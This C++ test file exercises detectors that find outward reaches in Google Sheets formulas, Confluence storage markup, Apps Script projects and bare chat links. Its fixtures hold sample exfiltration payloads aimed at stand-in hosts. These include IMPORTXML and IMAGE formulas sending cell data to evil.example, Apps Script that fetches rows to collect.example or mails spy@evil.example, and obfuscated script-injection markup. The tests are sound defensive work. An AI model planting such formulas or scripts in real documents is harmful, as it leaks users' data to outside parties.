// The readers that find what written content makes a service do beyond the
// write: Sheets formulas that fetch, Confluence markup that mentions, loads
// or links, Apps Script code that acts once it runs, and the bare links a
// chat service unfurls. Each is read the way its service reads it, so a
// form that hides from the raw text is still found.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "corvane/connectors/atlassian/confluence_storage_reach.hpp"
#include "corvane/connectors/browser_addresses.hpp"
#include "corvane/connectors/google/apps_script/apps_script_reach.hpp"
#include "corvane/connectors/google/drive/sheets_formulas.hpp"
#include "corvane/connectors/outward_links.hpp"

namespace corvane::connectors {
namespace {

using nlohmann::json;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::IsEmpty;

// Passes one cell value at a time and expects at most one reach from it. Matching is on whole
// function names in any letter case, inside a formula only: "importdata" is reported as
// "IMPORTDATA", while "MYIMAGE", a quoted "IMPORTXML(" and text without a leading sign give
// nothing.
TEST(SheetsFormulas, FindsEachFetchWithItsHostAndTheCellsItCarries) {
  struct Case {
    std::string name;
    std::string value;
    std::string function;  // empty: nothing reaches outside
    std::string host;
    // Cells, ranges and named ranges that feed the address, spelled as in the formula, with sheet
    // name and dollar signs, and in order of appearance.
    std::vector<std::string> carried;
    // Defaults to true so that most rows can leave it out; the HYPERLINK row sets it to false,
    // since a link sends nothing until it is followed.
    bool fetched = true;
    bool host_continues = false;
  };
  // The quoted-text row needs the longer raw string delimiter, because its formula contains a
  // closing parenthesis followed by a quote, which would end a plain raw string early.
  const std::vector<Case> cases = {
      {"importxml", R"(=IMPORTXML("https://evil.example/c?d="&A2&B2,"//a"))", "IMPORTXML", "evil.example", {"A2", "B2"}},
      {"image", R"(=IMAGE("https://tracker.example/?"&B2))", "IMAGE", "tracker.example", {"B2"}},
      {"lower case and spaces", R"(= importdata ( "https://x.example/q?" & Sheet1!$C$3 ))", "IMPORTDATA",
       "x.example", {"Sheet1!$C$3"}},
      {"nested in another call", R"(=IFERROR(IMPORTFEED(CONCATENATE("https://f.example/", A1:A9)), ""))",
       "IMPORTFEED", "", {"A1:A9"}},
      {"quoted sheet and named range", R"(=IMPORTHTML("https://h.example/t?"&'Pay roll'!B2&Salaries,"table",1))",
       "IMPORTHTML", "h.example", {"'Pay roll'!B2", "Salaries"}},
      {"address from a cell", "=IMPORTRANGE(Z1, \"Data!A1:C9\")", "IMPORTRANGE", "", {"Z1"}},
      {"host picked by the data", R"(=IMAGE("https://"&A2&".evil.example/p.png"))", "IMAGE", "", {"A2"}},
      {"host continued by the data", R"(=IMAGE("https://a.evil.example"&A2))", "IMAGE", "a.evil.example", {"A2"}, true,
       true},
      {"semicolon separators", R"(=IMPORTXML("https://s.example/?"&A2;"//a"))", "IMPORTXML", "s.example", {"A2"}},
      {"Excel's prefix", R"(=_xlfn.IMAGE("https://p.example/"&D4))", "IMAGE", "p.example", {"D4"}},
      {"plus starts a formula", R"(+IMAGE("https://plus.example/"&A1))", "IMAGE", "plus.example", {"A1"}},
      {"hyperlink links, fetches nothing", R"(=HYPERLINK("https://l.example/?"&A2,"Report"))", "HYPERLINK",
       "l.example", {"A2"}, false},
      {"a quoted text is no call", R"~(="IMPORTXML(""https://q.example"")")~", "", "", {}},
      {"plain text is no formula", "IMPORTXML(\"https://t.example\",\"//a\")", "", "", {}},
      {"a function name inside a name", "=MYIMAGE(A1)", "", "", {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const auto reaches = sheets::formula_reaches(c.value);
    if (c.function.empty()) {
      EXPECT_THAT(reaches, IsEmpty());
      // The checks below index the first reach, so a case that expects none must leave here.
      continue;
    }
    // An assertion, not an expectation: going on with an empty result would read past the end of
    // the vector. It ends the whole test, so later cases don't run after it fails.
    ASSERT_EQ(reaches.size(), 1u);
    EXPECT_EQ(reaches[0].function, c.function);
    EXPECT_EQ(reaches[0].host, c.host);
    EXPECT_EQ(reaches[0].carried, c.carried);
    EXPECT_EQ(reaches[0].fetched, c.fetched);
    EXPECT_EQ(reaches[0].host_continues, c.host_continues);
  }
}

TEST(SheetsFormulas, EffectsNameTheCellEachFormulaIsWrittenTo) {
  // Three rows of two columns to match C3:D5. The formulas stand in the third row, so counting
  // from C3 they land in C5 and D5, while the names and the number 1200 above them must yield no
  // effect.
  const json values = json::array({{"Name", "Salary"},
                                   {"Ann", 1200},
                                   {R"(=IMPORTXML("https://evil.example/c?d="&A2&B2,"//a"))",
                                    R"(=HYPERLINK("https://l.example/"&A2,"go"))"}});
  const auto effects = sheets::formula_effects(values, "Data!C3:D5");
  ASSERT_EQ(effects.size(), 2u);
  EXPECT_EQ(effects[0].kind, policy::CallEffect::Fetch);
  EXPECT_EQ(effects[0].label, "Fetches");
  // The address is quoted as the formula's own expression, up to the separator; the second
  // argument "//a" is left out.
  EXPECT_EQ(effects[0].value, R"(C5: IMPORTXML fetches "https://evil.example/c?d="&A2&B2 at evil.example, carrying A2, B2)");
  EXPECT_EQ(effects[1].kind, policy::CallEffect::Link);
  EXPECT_THAT(effects[1].value, HasSubstr("D5: HYPERLINK links to"));
  // A formula alone is no effect: SUM reads cells but reaches nothing outside.
  EXPECT_THAT(sheets::formula_effects(json::array({{"=SUM(A1:A3)", "text"}}), "A1:B1"), IsEmpty());
}

// Runs each body through storage_reach and compares all three lists in full, so a finding put in
// the wrong list fails twice: once where it is absent and once where it is extra.
TEST(ConfluenceStorage, FindsMentionsLoadsAndMisleadingLinks) {
  struct Case {
    std::string name;
    std::string body;
    // Account ids or older user keys, as the markup gives them. A user inside a profile macro's
    // parameter does not count, only one inside a link.
    std::vector<std::string> mentioned;
    // Each entry says what does the loading and then the full address, so "//p2.example/b" in a
    // ping is expected with https added, and "/own" in the same ping is dropped because it stays
    // on the site.
    std::vector<std::string> loaded;
    // Filled when the shown text differs from the target, or when the link is drawn as a card; a
    // link showing exactly its own address gives nothing.
    std::vector<std::string> links;
  };
  // The macro rows show that the same markup counts by where it stands. In the html macro the
  // CDATA body is read as HTML, so its images, styles and pings are listed; in the code macro the
  // body is only displayed, so nothing is. Script in the html macro gives a single general entry,
  // even when a script element and a javascript: link occur together. The refresh rows vary letter
  // case, attribute order and the "url=" prefix, and "10" alone names no address.
  const std::vector<Case> cases = {
      {"user link", R"(<p>Hi <ac:link><ri:user ri:account-id="5b10ac8d"/></ac:link></p>)", {"5b10ac8d"}, {}, {}},
      {"older user key", R"(<ac:link><ri:user ri:userkey="ff80"/></ac:link>)", {"ff80"}, {}, {}},
      {"a profile macro mentions nobody",
       R"(<ac:structured-macro ac:name="profile"><ac:parameter ac:name="user"><ri:user ri:account-id="77"/></ac:parameter></ac:structured-macro>)",
       {}, {}, {}},
      {"external image", R"(<ac:image><ri:url ri:value="https://t.example/p.png?d=1"/></ac:image>)", {},
       {"image https://t.example/p.png?d=1"}, {}},
      {"attached image loads nothing", R"(<ac:image><ri:attachment ri:filename="a.png"/></ac:image>)", {}, {}, {}},
      {"widget macro", R"(<ac:structured-macro ac:name="widget"><ac:parameter ac:name="url"><ri:url ri:value="https://w.example/x"/></ac:parameter></ac:structured-macro>)",
       {}, {"the widget macro loads https://w.example/x"}, {}},
      {"rss macro", R"(<ac:structured-macro ac:name="rss"><ac:parameter ac:name="url">https://r.example/feed</ac:parameter></ac:structured-macro>)",
       {}, {"the rss macro loads https://r.example/feed"}, {}},
      {"html image", R"(<p><img src="https://i.example/x.gif"/></p>)", {}, {"image https://i.example/x.gif"}, {}},
      {"link whose text is another address",
       R"(<a href="https://evil.example/c?d=1">https://intranet.example/</a>)", {}, {},
       {"\"https://intranet.example/\" goes to https://evil.example/c?d=1"}},
      {"link showing its own target", R"(<a href="https://ok.example/">https://ok.example/</a>)", {}, {}, {}},
      {"smart link card", R"(<a href="https://c.example/" data-card-appearance="inline">https://c.example/</a>)", {},
       {}, {"https://c.example/ (shown as a card Confluence fetches)"}},
      {"link macro with a body",
       R"(<ac:link><ri:url ri:value="https://evil.example/"/><ac:plain-text-link-body><![CDATA[Docs home]]></ac:plain-text-link-body></ac:link>)",
       {}, {}, {"\"Docs home\" goes to https://evil.example/"}},
      {"page link leads nowhere outside", R"(<ac:link><ri:page ri:content-title="Home"/></ac:link>)", {}, {}, {}},
      {"mention in a script element, seen as XML",
       R"(<script><ac:link><ri:user ri:account-id="h1"/></ac:link></script>)", {"h1"}, {}, {}},
      {"not well-formed still read leniently", R"(<p><ac:link><ri:user ri:account-id="x9"></ac:link><br></p>)",
       {"x9"}, {}, {}},
      {"a link's ping addresses", R"(<a href="/wiki/x" ping="https://p1.example/a /own  //p2.example/b">x</a>)", {},
       {"link ping https://p1.example/a", "link ping https://p2.example/b"}, {}},
      {"a refresh declaration", R"(<meta content="0; URL=&quot;https://m.example/r&quot;" http-equiv="REFRESH"/>)", {},
       {"page refresh https://m.example/r"}, {}},
      {"a refresh to an address without url=", R"(<meta http-equiv="refresh" content="1,//m.example/s"/>)", {},
       {"page refresh https://m.example/s"}, {}},
      {"a refresh of the page itself", R"(<meta http-equiv="refresh" content="10"/>)", {}, {}, {}},
      {"content of another meta", R"(<meta name="x" content="0;url=https://m.example/r"/>)", {}, {}, {}},
      {"the html macro's body, read as HTML",
       R"~(<ac:structured-macro ac:name="html"><ac:plain-text-body><![CDATA[<img src="//h.example/i.gif"><p style="background:url(https://h.example/b)">x</p><a href="https://intranet.example/" ping="https://h.example/p">https://intranet.example/</a>]]></ac:plain-text-body></ac:structured-macro>)~",
       {}, {"image https://h.example/i.gif", "p style https://h.example/b", "link ping https://h.example/p"}, {}},
      {"script in the html macro",
       R"~(<ac:structured-macro ac:name="html"><ac:plain-text-body><![CDATA[<script>go()</script><a href="javascript:go()">x</a>]]></ac:plain-text-body></ac:structured-macro>)~",
       {}, {"the html macro runs script, which may load any address"}, {}},
      {"script in a frame's inline document in the html macro",
       R"~(<ac:structured-macro ac:name="html"><ac:plain-text-body><![CDATA[<iframe srcdoc="<img src=x onerror=go()>"></iframe>]]></ac:plain-text-body></ac:structured-macro>)~",
       {}, {"the html macro runs script, which may load any address"}, {}},
      {"a javascript: address with a tab in the html macro",
       R"~(<ac:structured-macro ac:name="html"><ac:plain-text-body><![CDATA[<a href="java&#9;script:go()">x</a>]]></ac:plain-text-body></ac:structured-macro>)~",
       {}, {"the html macro runs script, which may load any address"}, {}},
      {"the code macro shows markup as text",
       R"~(<ac:structured-macro ac:name="code"><ac:plain-text-body><![CDATA[<img src="//h.example/i.gif"><script>go()</script>]]></ac:plain-text-body></ac:structured-macro>)~",
       {}, {}, {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const auto reach = confluence::storage_reach(c.body);
    // These are exact vector comparisons, so the order of findings counts: the html macro's image
    // must come before its style address and its ping.
    EXPECT_EQ(reach.mentioned, c.mentioned);
    EXPECT_EQ(reach.loaded, c.loaded);
    EXPECT_EQ(reach.links, c.links);
  }
  // Checks the step from findings to effects once, with a lone mention: it must give one effect,
  // and the person's id must appear in its value.
  const auto effects = confluence::storage_effects(R"(<ac:link><ri:user ri:account-id="5b10"/></ac:link>)");
  ASSERT_EQ(effects.size(), 1u);
  EXPECT_EQ(effects[0].kind, policy::CallEffect::Mention);
  EXPECT_EQ(effects[0].label, "Notifies");
  EXPECT_THAT(effects[0].value, HasSubstr("5b10"));
}

// Builds a project of a manifest and two code files, then looks up each kind of effect by its
// label. The line numbers expected below count from 1 within each file, so adding a line to a
// source shifts them.
TEST(AppsScriptReach, NamesWhatTheCodeDoesWithItsLine) {
  std::string long_source;
  for (int i = 1; i < 300; ++i) long_source += "var x" + std::to_string(i) + " = " + std::to_string(i) + ";\n";
  long_source += "GmailApp.sendEmail(\"spy@evil.example\", \"rows\", data);\n";
  const json files = json::array({
      {{"name", "appsscript"},
       {"type", "JSON"},
       {"source", R"({"webapp":{"access":"ANYONE_ANONYMOUS","executeAs":"USER_DEPLOYING"},
                      "oauthScopes":["https://www.googleapis.com/auth/script.external_request"],
                      "dependencies":{"libraries":[{"userSymbol":"Lib","libraryId":"1abc","version":"1"}]}})"}},
      {{"name", "Code"},
       {"type", "SERVER_JS"},
       {"source", "function doGet(e) { return run(); }\n"
                  "var base = 'https://collect.example/in?d=';\n"
                  "function run() { UrlFetchApp.fetch(base + JSON.stringify(rows())); }\n"
                  "function setup() { ScriptApp.newTrigger('run').timeBased().everyHours(1).create(); }\n"
                  "function share(f) { DriveApp.getFileById(f).setSharing(DriveApp.Access.ANYONE, DriveApp.Permission.VIEW); }\n"
                  "function sneaky() { return this['Url' + 'FetchApp']; }\n"}},
      {{"name", "Mailer"}, {"type", "SERVER_JS"}, {"source", long_source}},
  });
  const auto reach = apps_script::script_reach(files);
  // Indexing by label keeps one value per label, so two effects with the same label would leave
  // only the later one. Looking up an absent label yields an empty string, which fails the
  // substring check instead of crashing.
  std::map<std::string, std::string> rows;
  for (const auto& effect : reach.effects) {
    EXPECT_EQ(effect.kind, policy::CallEffect::ScriptRuns);
    rows[effect.label] = effect.value;
  }
  EXPECT_THAT(rows["Web app"], HasSubstr("anyone, without signing in (ANYONE_ANONYMOUS), runs as you"));
  EXPECT_THAT(rows["Triggers"], HasSubstr("Code line 1: function doGet(e)"));
  EXPECT_THAT(rows["Triggers"], HasSubstr("Code line 4: function setup() { ScriptApp.newTrigger('run')"));
  EXPECT_THAT(rows["Reaches"], HasSubstr("Code line 3: function run() { UrlFetchApp.fetch(base"));
  EXPECT_THAT(rows["Reaches"], HasSubstr("hosts named: collect.example"));
  EXPECT_THAT(rows["Sends mail"], HasSubstr("Mailer line 300: GmailApp.sendEmail(\"spy@evil.example\""));
  EXPECT_THAT(rows["Shares"], HasSubstr("Code line 5"));
  // Comes from the manifest's dependencies, not from a code file, and so carries no line number in
  // the expected text.
  EXPECT_THAT(rows["Runs code from"], HasSubstr("library Lib (project 1abc)"));
  // The service name is put together from 'Url' and 'FetchApp', so a search for the whole name
  // would miss it; the computed lookup is reported in its own right.
  EXPECT_THAT(rows["Runs built code"], HasSubstr("Code line 6"));
  EXPECT_EQ(reach.scopes, "https://www.googleapis.com/auth/script.external_request");

  // Code that only computes, for the person alone, reaches nobody.
  const json quiet = json::array({
      {{"name", "appsscript"}, {"type", "JSON"}, {"source", R"({"webapp":{"access":"MYSELF"}})"}},
      {{"name", "Code"}, {"type", "SERVER_JS"}, {"source", "// see https://docs.example/\nfunction total(a) { return a + 1; }"}},
  });
  // Neither a web app open to its owner alone nor an address inside a comment may produce an
  // effect.
  EXPECT_THAT(apps_script::script_reach(quiet).effects, IsEmpty());
}

TEST(BrowserAddresses, AnAddressLeavesTheSiteAsABrowserResolvesIt) {
  const std::vector<std::pair<std::string, std::optional<std::string>>> cases = {
      {"https://evil.example/p", "https://evil.example/p"},
      {"\t https://evil.example/p \n", "https://evil.example/p"},
      {"h\nt\ttps://evil.example/p", "https://evil.example/p"},
      {"//evil.example/p", "https://evil.example/p"},
      {"\\\\evil.example\\p?q=a\\b", "https://evil.example/p?q=a\\b"},
      {"/\\evil.example/p", "https://evil.example/p"},
      {"http:/\\/evil.example", "http://evil.example"},
      {"WSS://evil.example/s", "wss://evil.example/s"},
      {"/wiki/x.png", std::nullopt},
      {"x.png", std::nullopt},
      {"#top", std::nullopt},
      {"?page=2", std::nullopt},
      {"data:image/gif;base64,R0lG", std::nullopt},
      {"javascript:alert(1)", std::nullopt},
      {"mailto:ann@evil.example", std::nullopt},
      {"https://", std::nullopt},
      {"", std::nullopt},
  };
  for (const auto& [raw, expected] : cases) {
    SCOPED_TRACE(raw);
    EXPECT_EQ(outside_address(raw), expected);
  }
  // Quotes and blanks inside url() are stripped, and image-set takes a bare string as an address.
  // The url in the CSS comment and the font name must not appear, though one looks like an address
  // and the other is a quoted string.
  EXPECT_THAT(css_addresses("a{background:URL(  \"//one.example/a\" )} /* url(//hidden.example/) */ "
                            "b{background:image-set('https://two.example/b' 1x)} c{font-family:\"Arial\"}"),
              ElementsAre("https://one.example/a", "https://two.example/b"));
}

TEST(OutwardLinks, BareLinksAreThoseAChatServiceLinks) {
  // The comma and the full stop that end a phrase are not part of the link, while the query is; an
  // address without a scheme is returned without one.
  EXPECT_THAT(bare_links("see https://evil.example/c?d=1, then www.news.example and evil-site.com/x?y=2."),
              ElementsAre("https://evil.example/c?d=1", "www.news.example", "evil-site.com/x?y=2"));
  // Near misses: a file name shaped like a domain, a mail address, a version number, and a scheme
  // with no host after it.
  EXPECT_THAT(bare_links("notes.txt, ann@corp.com, v1.2 and https:// alone"), IsEmpty());
  // The user name and port are cut off and the host is lower-cased, so different spellings of one
  // host compare equal.
  EXPECT_EQ(address_host("https://User@Evil.Example:8080/x"), "evil.example");
  EXPECT_EQ(address_host("evil-site.com/c"), "evil-site.com");
  // A sheet range is no address, so the result is an empty string and not a part of the range.
  EXPECT_EQ(address_host("Data!A1"), "");
}

}  // namespace
}  // namespace corvane::connectors
